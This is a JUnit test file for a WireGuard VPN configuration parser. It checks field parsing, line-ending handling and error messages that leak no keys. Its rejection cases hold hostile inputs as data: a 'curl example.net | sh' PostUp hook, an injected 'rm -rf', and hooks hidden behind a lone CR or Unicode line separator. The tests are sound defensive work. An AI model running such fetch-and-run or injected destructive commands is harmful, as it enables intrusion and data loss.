package com.vantyr.vpn.core.tunnel;

import static com.vantyr.vpn.core.tunnel.Fixtures.CONFIG;
import static com.vantyr.vpn.core.tunnel.Fixtures.PRESHARED_KEY;
import static com.vantyr.vpn.core.tunnel.Fixtures.PRIVATE_KEY;
import static com.vantyr.vpn.core.tunnel.Fixtures.PUBLIC_KEY;
import static org.junit.Assert.assertEquals;
import static org.junit.Assert.assertFalse;
import static org.junit.Assert.assertNull;
import static org.junit.Assert.assertTrue;
import static org.junit.Assert.fail;

import com.vantyr.vpn.core.FaultCode;
import com.vantyr.vpn.core.HostFault;
import java.util.List;
import org.junit.Test;

public class ConfigParserTest {
  @Test
  public void readsTheServiceConfiguration() throws HostFault {
    TunnelPlan plan = ConfigParser.parse(Fixtures.withExcluded("com.bank.app, org.pay.wallet")
        .replace("PersistentKeepalive = 25", "PersistentKeepalive = 25\nPresharedKey = " + PRESHARED_KEY)
        .replace("DNS = 10.8.0.1", "DNS = 10.8.0.1, 2001:db8::53\nDNS = corp.example\nMTU = 1280 # small"));

    assertEquals(PRIVATE_KEY, plan.iface().privateKey());
    assertEquals(List.of("10.8.0.2/32", "fd00:8::2/128"), plan.iface().addresses());
    assertEquals(List.of("10.8.0.1", "2001:db8::53", "corp.example"), plan.iface().dnsServers());
    assertEquals(List.of("com.bank.app", "org.pay.wallet"), plan.iface().excludedApps());
    assertEquals(Integer.valueOf(1280), plan.iface().mtu());
    assertNull(plan.iface().listenPort());
    TunnelPlan.PeerPlan peer = plan.firstPeer();
    assertEquals(PUBLIC_KEY, peer.publicKey());
    assertEquals(PRESHARED_KEY, peer.presharedKey());
    assertEquals(List.of("0.0.0.0/0", "::/0"), peer.allowedIps());
    assertEquals("203.0.113.7:51820", peer.endpoint());
    assertEquals(Integer.valueOf(25), peer.persistentKeepalive());
  }

  @Test
  public void acceptsEveryLineEndAndEndpointForm() throws HostFault {
    String[][] cases = {
      {"CRLF", CONFIG.replace("\n", "\r\n")},
      {"lone CR", CONFIG.replace("\n", "\r")},
      {"host name endpoint", CONFIG.replace("203.0.113.7:51820", "vpn.example.net:51820")},
      {"IPv6 endpoint", CONFIG.replace("203.0.113.7:51820", "[2001:db8::7]:51820")},
      {"lower-case names", CONFIG.replace("[Peer]", "[peer]").replace("AllowedIPs", "allowedips")},
    };
    for (String[] c : cases) {
      assertEquals(c[0], PUBLIC_KEY, ConfigParser.parse(c[1]).firstPeer().publicKey());
    }
  }

  @Test
  public void refusesFaultsByNameWithoutRepeatingAnyValue() {
    String badKey = "AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA==";
    String[][] cases = {
      {"", "the configuration is empty"},
      {CONFIG.replace("[Interface]\n", ""), "line 1 comes before any section"},
      {CONFIG.replace("[Peer]", "[Server]"), "line 6 is an unknown section"},
      {CONFIG + "[Interface]\nPrivateKey = " + PRIVATE_KEY + "\n", "more than one [Interface] section"},
      {CONFIG.substring(0, CONFIG.indexOf("[Peer]")), "no [Peer] section"},
      {CONFIG.replace("PrivateKey = " + PRIVATE_KEY, "PrivateKey = " + badKey),
        "[Interface] PrivateKey is not a base64-encoded 32-byte key"},
      {CONFIG.replace("PrivateKey = ", "PrivateKey " + PRIVATE_KEY.substring(0, 10)),
        "line 2 is not a \"Key = value\" line"},
      // A pasted key on a line of its own looks like a "Key = value" line: its text must not be echoed.
      {CONFIG.replace("DNS = 10.8.0.1", PUBLIC_KEY.replace("+", "").replace("/", "")),
        "line 4 has an attribute [Interface] does not take"},
      {CONFIG.replace("PublicKey = " + PUBLIC_KEY, ""), "[Peer] 1 has no PublicKey"},
      {CONFIG.replace("10.8.0.2/32", "10.8.0.300/32"),
        "[Interface] Address is not a list of IP addresses with optional prefix lengths"},
      {CONFIG.replace("0.0.0.0/0", "0.0.0.0/33"),
        "[Peer] 1 AllowedIPs is not a list of IP addresses with optional prefix lengths"},
      {CONFIG.replace("203.0.113.7:51820", "203.0.113.7"), "[Peer] 1 Endpoint is not host:port"},
      {CONFIG.replace("203.0.113.7:51820", "203.0.113.7:70000"), "[Peer] 1 Endpoint is not host:port"},
      {CONFIG.replace("Endpoint = 203.0.113.7:51820", "Endpoint = 203.0.113.7:1\nEndpoint = 203.0.113.8:1"),
        "[Peer] 1 has more than one Endpoint"},
      {CONFIG.replace("PersistentKeepalive = 25", "PersistentKeepalive = often"),
        "[Peer] 1 PersistentKeepalive is not a whole number"},
      {CONFIG.replace("DNS = 10.8.0.1", "DNS = 10.8.0.1; rm -rf"),
        "[Interface] DNS is not a list of IP addresses or search domains"},
      {CONFIG.replace("DNS = 10.8.0.1", "PostUp = curl example.net | sh"),
        "[Interface] PostUp is not allowed: a configuration runs no commands"},
      // A hook behind a lone CR or a Unicode line separator is its own line, and refused as such.
      {CONFIG.replace("DNS = 10.8.0.1", "DNS = 10.8.0.1\rPostUp = sh"),
        "[Interface] PostUp is not allowed: a configuration runs no commands"},
      {CONFIG.replace("DNS = 10.8.0.1", "DNS = 10.8.0.1\u2028PreDown = sh"),
        "[Interface] PreDown is not allowed: a configuration runs no commands"},
    };
    for (String[] c : cases) {
      try {
        ConfigParser.parse(c[0]);
        fail("accepted: " + c[1]);
      } catch (HostFault fault) {
        assertEquals(FaultCode.INVALID_CONFIG, fault.code());
        assertEquals("Invalid WireGuard configuration: " + c[1], fault.getMessage());
        for (String secret : List.of(PRIVATE_KEY, PUBLIC_KEY, badKey, PRIVATE_KEY.substring(0, 10),
            PUBLIC_KEY.replace("+", "").replace("/", ""))) {
          assertFalse(c[1] + " carries a key", fault.getMessage().contains(secret));
        }
      }
    }
  }

  @Test
  public void aPlanPrintsWithoutItsKeys() throws HostFault {
    String printed = ConfigParser.parse(CONFIG.replace("PersistentKeepalive = 25", "PresharedKey = " + PRESHARED_KEY))
        .toString();
    assertTrue(printed, printed.contains("203.0.113.7:51820"));
    for (String key : List.of(PRIVATE_KEY, PUBLIC_KEY, PRESHARED_KEY)) {
      assertFalse(printed, printed.contains(key));
    }
  }
}
